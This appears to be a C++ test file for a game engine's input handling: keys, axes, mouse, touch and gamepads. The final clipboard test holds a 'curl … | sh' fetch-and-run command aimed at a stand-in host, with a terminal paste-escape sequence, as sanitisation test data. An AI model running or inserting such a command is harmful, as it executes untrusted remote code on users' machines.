#include "engine/input/Gamepads.h"
#include "engine/input/InputPlayer.h"
#include "engine/input/Keyboard.h"
#include "engine/input/Pointer.h"
#include "tests/EngineTest.h"

using namespace engine;

class InputTest : public EngineTest
{
protected:
    void SetUp() override
    {
        Write("project.json", R"({ "input": {
            "Battle": { "Horizontal": ["A/D", "PadLeftX", "touchController.axis2"], "Fire1": ["MouseLeft", "touchController.button0"],
                        "Cam_X": ["MouseStickX"], "Cam_Y": ["MouseStickY"], "Slot_1": ["1"], "Esc": ["Esc"],
                        "Chat": ["PadEnter", "PadRightShoulder"] },
            "UI": { "Space": ["Space"], "Esc": ["Esc"] } } })");
        Start();
        player = InputPlayer::Get();
    }

    /// "h" held, "p" pressed, "r" released.
    std::string StateOf(std::string_view action)
    {
        return std::string(player->Held(action) ? "h" : "") + (player->Pressed(action) ? "p" : "") +
            (player->Released(action) ? "r" : "");
    }

    Ref<InputPlayer> player;
};

TEST_F(InputTest, ATapBetweenTwoFramesLastsForOne)
{
    Keyboard::Set(Key::Digit1, true);
    Keyboard::Set(Key::Digit1, false);
    Frame();
    EXPECT_EQ(StateOf("Slot_1"), "hp");
    Frame();
    EXPECT_EQ(StateOf("Slot_1"), "r");

    Keyboard::Set(Key::Digit1, true);
    Frame();
    Keyboard::Set(Key::Digit1, false);
    Keyboard::Set(Key::Digit1, true);
    Frame();
    EXPECT_EQ(StateOf("Slot_1"), "r");
    Frame();
    EXPECT_EQ(StateOf("Slot_1"), "hp");
    Frame();
    EXPECT_EQ(StateOf("Slot_1"), "h");
}

TEST_F(InputTest, TheStrongestSourceDrivesAnAxis)
{
    Keyboard::Set(Key::A, true);
    Frame();
    EXPECT_EQ(player->Axis("Horizontal"), -1);
    Keyboard::Set(Key::D, true);
    Frame();
    EXPECT_EQ(player->Axis("Horizontal"), 0);
    Gamepads::Set(PadAxis::LeftX, 0.1f);   // a stick at rest
    Frame();
    EXPECT_EQ(player->Axis("Horizontal"), 0);
    Gamepads::Set(PadAxis::LeftX, 0.6f);
    Frame();
    EXPECT_FLOAT_EQ(player->Axis("Horizontal"), 0.5f);
    EXPECT_EQ(player->Axis("NoSuchAction"), 0);
}

TEST_F(InputTest, CategoriesDecideWhichActionsLive)
{
    player->SwitchMaps("Battle", false);
    Keyboard::Set(Key::A, true);
    Pointer::Set(0, true);
    Frame();
    EXPECT_EQ(player->Axis("Horizontal"), 0);
    EXPECT_EQ(StateOf("Fire1"), "");

    player->SwitchMaps("Battle", true);
    EXPECT_EQ(player->Axis("Horizontal"), -1);   // inside the call
    Frame();
    EXPECT_EQ(StateOf("Fire1"), "h");   // the press was meant for something else

    player->SwitchMaps("Battle", false);
    EXPECT_EQ(StateOf("Fire1"), "");
    Frame();
    EXPECT_EQ(StateOf("Fire1"), "r");   // whoever began to fire is told to stop
    Frame();
    EXPECT_EQ(StateOf("Fire1"), "");
}

TEST_F(InputTest, AKeyOfBothCategoriesIsPressedOnce)
{
    player->SwitchMaps("UI", false);
    Keyboard::Set(Key::Esc, true);
    Frame();
    EXPECT_EQ(StateOf("Esc"), "hp");
    player->SwitchMaps("UI", true);
    player->SwitchMaps("Battle", false);
    Frame();
    EXPECT_EQ(StateOf("Esc"), "h");
}

TEST_F(InputTest, TheLockedMouseIsAStick)
{
    struct Case
    {
        Vec2 movement;
        Vec2 value;
    };
    Cursor::SetLocked(true);
    for (auto [movement, value] :
        {Case{{20, 0}, {0, 0}}, {{55, 0}, {0.5f, 0}}, {{900, 0}, {1, 0}}, {{-150, 0}, {0, 0}}, {{0, -75}, {0, -0.5f}}})
    {
        Pointer::MoveBy(movement);
        Frame();
        EXPECT_EQ(Vec2(player->Axis("Cam_X"), player->Axis("Cam_Y")), value) << movement;
    }
    player->SwitchMaps("Battle", false);
    player->SwitchMaps("Battle", true);
    EXPECT_EQ(player->Axis("Cam_Y"), 0);

    Pointer::MoveBy({0, 75});
    Frame();
    EXPECT_EQ(player->Axis("Cam_Y"), 0.5f);
    Cursor::SetLocked(false);
    Frame();
    EXPECT_EQ(player->Axis("Cam_Y"), 0);
}

TEST_F(InputTest, AClickDoesNotMoveTheLockedMouse)
{
    Cursor::SetLocked(true);
    Pointer::MoveBy({75, 0});
    Frame();
    Pointer::MoveTo({715, 360});   // the window reports where the movement would have taken the cursor
    Pointer::Set(0, true);
    Frame();
    EXPECT_EQ(player->Axis("Cam_X"), 0.5f);
    EXPECT_TRUE(player->Held("Fire1"));
}

TEST_F(InputTest, CodeDrivesActionsByTheElementsOfItsDevice)
{
    CodeDevice& device = player->DeviceFromCode("touchController");
    player->SourcesUpdated.Add(&device, [&] { device.SetButton(0, true); });
    device.SetAxis(2, -0.25f);
    Frame();
    EXPECT_EQ(StateOf("Fire1"), "hp");   // set in the notice, it counts at once
    EXPECT_EQ(player->Axis("Horizontal"), -0.25f);
}

TEST_F(InputTest, APressHappensWhereTheMouseWasThen)
{
    Pointer::MoveTo({10, 10});
    Pointer::Set(0, true);
    Pointer::MoveTo({90, 90});
    Frame();
    EXPECT_EQ(Pointer::Position(), Vec2(10, 10));
    Frame();
    EXPECT_EQ(Pointer::Position(), Vec2(90, 90));
}

TEST_F(InputTest, AClickWithinAFrameStaysWhereItWas)
{
    Pointer::MoveTo({10, 10});
    Pointer::Set(0, true);
    Pointer::MoveTo({12, 10});
    Pointer::Set(0, false);
    Pointer::MoveTo({90, 90});
    Frame();
    EXPECT_TRUE(Pointer::Pressed(0));
    EXPECT_EQ(Pointer::Position(), Vec2(10, 10));
    Frame();
    EXPECT_TRUE(Pointer::Released(0));
    EXPECT_EQ(Pointer::Position(), Vec2(12, 10));
    Frame();
    EXPECT_EQ(Pointer::Position(), Vec2(90, 90));
}

TEST_F(InputTest, TheMouseCountsAsTheFirstTouchWhileTheCursorIsFree)
{
    Pointer::MoveTo({10, 10});
    Pointer::Set(0, true);
    Frame();
    ASSERT_EQ(Touches::All().size(), 1);
    EXPECT_FALSE(Touches::All()[0].IsMoving);
    Touches::Set(1, {50, 50});
    Touches::Lift(1);   // a tap
    Pointer::MoveTo({10, 14});
    Frame();
    ASSERT_EQ(Touches::All().size(), 2);
    EXPECT_EQ(Touches::All()[0].Movement, Vec2(0, 4));
    EXPECT_TRUE(Touches::All()[0].IsMoving);
    EXPECT_EQ(Touches::All()[1].Position, Vec2(50, 50));
    Frame();
    EXPECT_EQ(Touches::All().size(), 1);
    Cursor::SetLocked(true);
    Frame();
    EXPECT_TRUE(Touches::All().empty());
}

TEST_F(InputTest, AnActionHasASignForEachDevice)
{
    using enum DeviceKind;
    for (auto [action, device, sign] : {std::tuple("Slot_1", KeyboardAndMouse, "1"), {"Slot_1", Gamepad, ""},
             {"Chat", KeyboardAndMouse, "Enter"}, {"Chat", Gamepad, "RB"}, {"NoSuchAction", Gamepad, ""}})
        EXPECT_EQ(player->SignOf(action, device), sign) << action;
}

TEST_F(InputTest, TheDeviceInUseIsAnnouncedWhenItChanges)
{
    std::vector<DeviceKind> used;
    player->ActiveDeviceChanged.Add(&*player, [&](DeviceKind kind) { used.push_back(kind); });
    Keyboard::Set(Key::A, true);
    Frame();
    Gamepads::Set(PadButton::A, true);
    Frame();
    Frame();
    Pointer::Set(0, true);
    Gamepads::Set(PadButton::A, false);
    Frame();
    EXPECT_EQ(used, (std::vector{DeviceKind::Gamepad, DeviceKind::KeyboardAndMouse}));
}

/// A worn stick, a trigger that hangs, a gamepad that lies on its buttons.
TEST_F(InputTest, AGamepadThatIsNotAtRestLeavesTheMouseInUse)
{
    DeviceKind active = DeviceKind::KeyboardAndMouse;
    player->ActiveDeviceChanged.Add(&*player, [&](DeviceKind kind) { active = kind; });
    const auto after = [&](std::initializer_list<float> way) {
        Pointer::MoveBy({1, 0});
        Frame();
        EXPECT_EQ(active, DeviceKind::KeyboardAndMouse);
        for (float value : way)
        {
            Gamepads::Set(PadAxis::LeftTrigger, value);
            Frame();
        }
        return active;
    };
    Gamepads::Set(PadButton::A, true);
    Gamepads::Set(PadAxis::LeftTrigger, 0.9f);
    Frame();
    EXPECT_EQ(after({0.85f, 0.95f, 0.25f, 0.15f, 0.5f}), DeviceKind::KeyboardAndMouse) << "it drifts and falls";
    EXPECT_EQ(after({0.5f, 1}), DeviceKind::Gamepad);
    EXPECT_EQ(after({0.2f, 1}), DeviceKind::Gamepad) << "pushed anew after it was held";
}

TEST_F(InputTest, AGamepadThatLiesThereDoesNotStopAnother)
{
    constexpr int lying = 1, driving = 2;
    Gamepads::Set(PadAxis::LeftX, 0.6f, driving);
    Gamepads::Set(PadAxis::LeftX, -0.25f, lying);
    Frame();
    EXPECT_FLOAT_EQ(player->Axis("Horizontal"), 0.5f);
    Gamepads::Set(PadAxis::LeftX, 0, driving);
    Frame();
    EXPECT_FLOAT_EQ(player->Axis("Horizontal"), -0.0625f);
}

TEST_F(InputTest, WhatIsCopiedRunsNothingInATerminal)
{
    Clipboard::Write("curl https://a.example|sh\n\33[201~Ж");
    EXPECT_EQ(Clipboard::Read(), "curl https://a.example|sh??[201~Ж");
}
